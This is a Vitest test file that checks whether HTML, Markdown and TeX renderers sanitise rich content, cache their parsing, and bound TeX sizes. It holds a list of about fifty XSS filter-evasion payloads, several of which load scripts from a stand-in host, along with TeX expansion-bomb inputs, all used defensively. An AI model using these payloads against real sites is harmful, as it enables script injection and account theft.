import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { render, waitFor } from '@testing-library/react';
import { HtmlText, PARSED_KEPT } from './HtmlText';
import { MarkdownText } from './MarkdownText';
import { loadTypesetter, TexMathTextWidget } from './TexMathTextWidget';
import { splitTex, typesetTexHtml } from './tex_typeset';

declare global {
  interface Window {
    __xss?: number;
  }
}

const hit = 'window.__xss=1';
// Filter-evasion vectors: script tags, event handlers, script links, SVG and MathML tricks, styles.
const payloads: readonly string[] = [
  `<script>${hit}</script>`,
  `<SCRIPT SRC=http://xss.example/xss.js></SCRIPT>`,
  `<IMG SRC="javascript:${hit};">`,
  `<IMG SRC=javascript:${hit}>`,
  `<IMG SRC=JaVaScRiPt:${hit}>`,
  `<IMG SRC=\`javascript:${hit}\`>`,
  `<IMG """><SCRIPT>${hit}</SCRIPT>">`,
  `<IMG SRC=# onmouseover="${hit}">`,
  `<IMG SRC=/ onerror="${hit}"></img>`,
  `<img src=x onerror=${hit}>`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>`,
  `<IMG SRC="jav&#x09;ascript:${hit};">`,
  `<IMG SRC=" &#14;  javascript:${hit};">`,
  `<SCRIPT/XSS SRC="http://xss.example/xss.js"></SCRIPT>`,
  `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${hit}>`,
  `<<SCRIPT>${hit};//\\<</SCRIPT>`,
  `<svg onload=${hit}>`,
  `<svg><script>${hit}</script></svg>`,
  `<svg><a xlink:href="javascript:${hit}"><text x="20" y="20">XSS</text></a></svg>`,
  `<svg><animate onbegin=${hit} attributeName=x dur=1s>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${hit}></style></mglyph></table></mtext></math>`,
  `<math><maction actiontype="statusline#http://x" xlink:href="javascript:${hit}">CLICKME</maction></math>`,
  `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${hit} src>">`,
  `<a href="javascript:${hit}">click</a>`,
  `<a href="  JaVaScRiPt:${hit}">click</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>`,
  `<a href="vbscript:msgbox(1)">vb</a>`,
  `<IFRAME SRC="javascript:${hit};"></IFRAME>`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH">`,
  `<DIV STYLE="background-image: url(javascript:${hit})">`,
  `<DIV STYLE="width: expression(${hit});">`,
  `<STYLE>@import'http://xss.example/xss.css';</STYLE>`,
  `<STYLE>li {list-style-image: url("javascript:${hit}");}</STYLE><UL><LI>XSS</UL>`,
  `<LINK REL="stylesheet" HREF="javascript:${hit};">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:${hit};">`,
  `<TABLE BACKGROUND="javascript:${hit}">`,
  `<BASE HREF="javascript:${hit};//">`,
  `<details open ontoggle=${hit}>`,
  `<input autofocus onfocus=${hit}>`,
  `<video><source onerror="${hit}"></video>`,
  `<x onclick=${hit}>click</x>`,
  `[click](javascript:${hit})`,
  `![img](javascript:${hit})`,
  `<noscript><p title="</noscript><img src=x onerror=${hit}>">`,
  `$\\href{javascript:${hit}}{x}$`,
  `$\\url{javascript:${hit}}$`,
  `\\(\\htmlData{foo=bar}{x}\\)`,
];

function assertInert(root: HTMLElement): void {
  for (const el of Array.from(root.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) {
      expect(attr.name.toLowerCase().startsWith('on'), `${el.tagName} ${attr.name}`).toBe(false);
      if (['href', 'src', 'xlink:href', 'action', 'data', 'background'].includes(attr.name.toLowerCase())) {
        expect(attr.value.trim()).not.toMatch(/^(?:javascript|vbscript|data):/i);
      }
      if (attr.name === 'style') expect(attr.value).not.toMatch(/expression|javascript|url\(/i);
    }
    expect([
      'SCRIPT',
      'IFRAME',
      'OBJECT',
      'EMBED',
      'STYLE',
      'LINK',
      'META',
      'BASE',
      'FORM',
      'INPUT',
    ]).not.toContain(el.tagName.toUpperCase());
  }
}

const renderers = [
  ['html', (p: string) => <HtmlText html={p} />],
  ['markdown', (p: string) => <MarkdownText text={p} />],
  ['tex', (p: string) => <TexMathTextWidget text={p} fontSize={16} />],
] as const;

describe('rich-content renderers against filter-evasion vectors', () => {
  beforeAll(async () => {
    await loadTypesetter();
  });
  afterEach(() => {
    delete window.__xss;
  });

  it('has a table of at least 30 vectors', () => {
    expect(payloads.length).toBeGreaterThanOrEqual(30);
  });

  for (const [name, draw] of renderers) {
    it.each(payloads.map((p) => [p]))(`${name}: %s runs nothing and keeps no handler`, async (payload) => {
      const { container } = render(draw(payload));
      if (name === 'tex') {
        await waitFor(() => expect(container.querySelector('[data-typeset="true"]')).not.toBeNull());
      }
      await new Promise((r) => setTimeout(r, 0));
      assertInert(container);
      expect(window.__xss).toBeUndefined();
    });
  }
});

describe('rich content is sanitised and parsed once per text', () => {
  let unique = 0;
  let spy: ReturnType<typeof vi.spyOn> | undefined;
  const parses = () => (spy = vi.spyOn(DOMParser.prototype, 'parseFromString'));
  afterEach(() => {
    spy?.mockRestore();
    delete window.__xss;
  });

  const once = renderers.filter(([name]) => name !== 'tex');
  it.each(payloads.map((p) => [p]))('mounted again, %s is parsed no more and is as inert', (payload) => {
    for (const [, draw] of once) {
      const text = `<b>${unique++}</b> ${payload}`;
      const spy = parses();
      spy.mockClear();
      const first = render(draw(text));
      const drawn = first.container.innerHTML;
      first.unmount();
      const parsedFirst = spy.mock.calls.length;
      expect(parsedFirst).toBeGreaterThan(0);
      const again = render(draw(text));
      expect(spy.mock.calls.length).toBe(parsedFirst);
      expect(again.container.innerHTML).toBe(drawn);
      assertInert(again.container);
      again.unmount();
    }
    expect(window.__xss).toBeUndefined();
  });

  it('keeps a bounded number of texts, dropping the one used longest ago', () => {
    const texts = Array.from({ length: PARSED_KEPT + 1 }, (_, i) => `<p>kept ${unique}-${i}</p>`);
    unique++;
    const first = render(<HtmlText html={texts[0]!} />);
    first.unmount();
    for (const text of texts.slice(1)) render(<HtmlText html={text} />).unmount();
    const spy = parses();
    render(<HtmlText html={texts.at(-1)!} />).unmount();
    expect(spy).not.toHaveBeenCalled();
    render(<HtmlText html={texts[0]!} />).unmount();
    expect(spy).toHaveBeenCalled();
  });
});

describe('rich-content renderers draw the content', () => {
  it('html keeps plain markup and routes images through the image renderer', async () => {
    const { container } = render(
      <HtmlText html={'<p>Rate <b>5%</b></p><img src="https://cdn.example/a.png" height="40">'} />,
    );
    expect(container.querySelector('b')?.textContent).toBe('5%');
    await waitFor(() =>
      expect(container.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/a.png'),
    );
    expect(container.querySelector('img')?.style.height).toBe('40px');
  });

  it('markdown renders emphasis and lists, shows raw HTML as text and joins soft breaks', () => {
    const { container } = render(<MarkdownText text={'**bold** line\nnext\n\n- one\n- two\n\n<b>raw</b>'} />);
    expect(container.querySelector('strong')?.textContent).toBe('bold');
    expect(container.querySelectorAll('li')).toHaveLength(2);
    expect(container.querySelector('b')).toBeNull();
    expect(container.textContent).toContain('<b>raw</b>');
    expect(container.querySelector('br')).toBeNull();
  });

  it('tex typesets inline and display maths and keeps images full width', async () => {
    const { container } = render(
      <TexMathTextWidget
        text={'Area $\\pi r^2$ and \\[x^2\\] <img src="https://cdn.example/f.png">'}
        fontSize={16}
      />,
    );
    await waitFor(() => expect(container.querySelector('.katex'), container.innerHTML).not.toBeNull());
    expect(container.querySelectorAll('.katex')).toHaveLength(2);
    expect(container.querySelector('.katex-display')).not.toBeNull();
    await waitFor(() =>
      expect(container.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/f.png'),
    );
    const box = container.querySelector('[data-format="math"]') as HTMLElement;
    expect(box.style.pointerEvents === '' || box.style.pointerEvents === 'none').toBe(true);
    expect(box.style.fontSize).toBe('16px');
  });

  it.each([
    ['plain', [{ text: 'plain' }]],
    ['a $x$ b', [{ text: 'a ' }, { text: 'x', tex: { display: false } }, { text: ' b' }]],
    ['$$y$$', [{ text: 'y', tex: { display: true } }]],
    ['\\(z\\)', [{ text: 'z', tex: { display: false } }]],
    ['cost \\$5 and $6', [{ text: 'cost $5 and $6' }]],
    ['$ $', [{ text: '$ $' }]],
  ])('splits %j into text and TeX runs', (text, pieces) => {
    expect(splitTex(text)).toEqual(pieces);
  });
});

describe('tex from the server stays within bounds', () => {
  const largestEm = (html: string) =>
    Math.max(0, ...Array.from(html.matchAll(/:\s*(\d+(?:\.\d+)?)em/g), (m) => Number(m[1])));
  const doubling = [
    '\\def\\a{xx}',
    ...'bcdefghi'.split('').map((c, i) => `\\def\\${c}{\\${'abcdefghi'[i]}\\${'abcdefghi'[i]}}`),
    '\\i',
  ].join('');

  it.each([
    // [TeX, what a size may reach at most, typeset without an error]
    ['$\\rule{50em}{50em}$', 5, true],
    ['$a\\hspace{80em}b\\kern90em c$', 5, true],
    ['$\\raisebox{60em}{x}$', 6, true],
    [`$${Array.from({ length: 15 }, (_, i) => `x_${i} \\ne y_${i}`).join(', ')}$`, 5, true],
    [`$${doubling}$`, 0, false],
    ['$\\def\\x{\\x}\\x$', 0, false],
  ])('%s', (tex, maxEm, typeset) => {
    const html = typesetTexHtml(tex);
    expect(largestEm(html)).toBeLessThanOrEqual(maxEm);
    expect(html.includes('katex-error')).toBe(!typeset);
  });
});
